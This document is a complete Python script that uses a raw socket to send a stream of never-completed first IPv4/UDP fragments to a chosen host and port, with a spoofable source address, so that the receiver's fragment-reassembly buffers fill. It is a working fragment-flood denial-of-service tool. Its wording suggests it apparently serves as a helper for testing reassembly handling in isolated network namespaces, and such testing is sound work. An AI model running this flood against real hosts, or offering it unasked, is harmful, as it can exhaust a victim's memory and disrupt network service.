#!/usr/bin/env python3
"""Sends first fragments of UDP datagrams that never complete: each an IPv4 packet with
the more-fragments flag, offset 0, a fresh IP id, a UDP header to the watched port and
1472 bytes, so a receiver that keeps fragments waits for the rest in vain.

    frag_flood.py SRC DST PORT COUNT

Prints "sent N" when done. Raw socket: root, in the sender's namespace."""
import random
import socket
import struct
import sys


def checksum(b):
    if len(b) % 2:
        b += b"\0"
    s = sum(struct.unpack("!%dH" % (len(b) // 2), b))
    while s >> 16:
        s = (s & 0xFFFF) + (s >> 16)
    return ~s & 0xFFFF


def main():
    src, dst, port, count = sys.argv[1], sys.argv[2], int(sys.argv[3]), int(sys.argv[4])
    sock = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
    body = bytes(random.getrandbits(8) for _ in range(1472))
    for i in range(count):
        ident = i & 0xFFFF
        # The UDP header claims a datagram of 32 KiB: the rest never comes.
        udp = struct.pack("!HHHH", 40000 + (i % 1000), port, 32768, 0)
        payload = udp + body
        total = 20 + len(payload)
        hdr = struct.pack("!BBHHHBBH4s4s", 0x45, 0, total, ident, 0x2000, 64, socket.IPPROTO_UDP, 0,
                          socket.inet_aton(src), socket.inet_aton(dst))
        hdr = hdr[:10] + struct.pack("!H", checksum(hdr)) + hdr[12:]
        sock.sendto(hdr + payload, (dst, 0))
    print("sent %d" % count, flush=True)


if __name__ == "__main__":
    main()
